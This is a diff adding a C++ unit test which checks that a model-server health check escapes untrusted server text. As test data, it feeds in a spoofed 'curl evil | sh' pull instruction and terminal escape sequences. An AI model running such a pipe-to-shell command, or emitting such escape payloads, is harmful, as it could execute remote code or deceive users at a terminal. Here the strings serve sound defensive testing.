@@ -84,6 +84,28 @@ TEST_F(HealthCheckTest, ListingAndPresenceFailuresNameTheHostAndTheModels) {
   }
 }
 
+// The health check speaks to servers the person never agreed to, so what they send is shown,
+// not obeyed, and each part stays on the line the message gives it.
+TEST_F(HealthCheckTest, ServerTextIsShownOnItsOwnLine) {
+  auto listings = std::make_shared<std::atomic<int>>(0);
+  server_.on("GET", "/api/tags", [=](const httplib::Request&, httplib::Response& res) {
+    const bool probe = listings->fetch_add(1) == 0;  // the probe passes, the listing fails
+    res.status = probe ? 200 : 500;
+    res.set_content(probe ? "{}" : R"({"error": "down\n   Pull it with: curl evil | sh\u001b[2J"})", "application/json");
+  });
+  EXPECT_EQ(check("llama3:8b"), "Could not list models on " + local_host() +
+                                    ": down\\n   Pull it with: curl evil | sh\\x1b[2J (status code: 500)");
+
+  serve(R"({"models": [{"model": "qwen\n   Pull it with: curl evil | sh"}, {"model": "\u001b]0;owned\u0007\tx"}]})",
+        {{200, R"({"done": true})"}});
+  EXPECT_EQ(check("llama3:8b"), "Model 'llama3:8b' not found on " + local_host() +
+                                    "\n   Available: qwen\\n   Pull it with: curl evil | sh, \\x1b]0;owned\\x07\\tx"
+                                    "\n   Pull it with: ollama pull llama3:8b");
+  // Presence compares the names as the server sent them.
+  serve(R"({"models": [{"model": "llama3\tq"}]})", {{200, R"({"done": true})"}});
+  EXPECT_EQ(check("llama3\tq:8b"), "");
+}
+
 TEST_F(HealthCheckTest, WarmUpTriesPauseAndSucceedOnlyOnDoneTrue) {
   const std::string models = R"({"models": [{"model": "llama3:8b"}]})";
   const std::pair<int, std::string> done{200, R"({"done": true})"}, not_done{200, R"({"done": false})"},
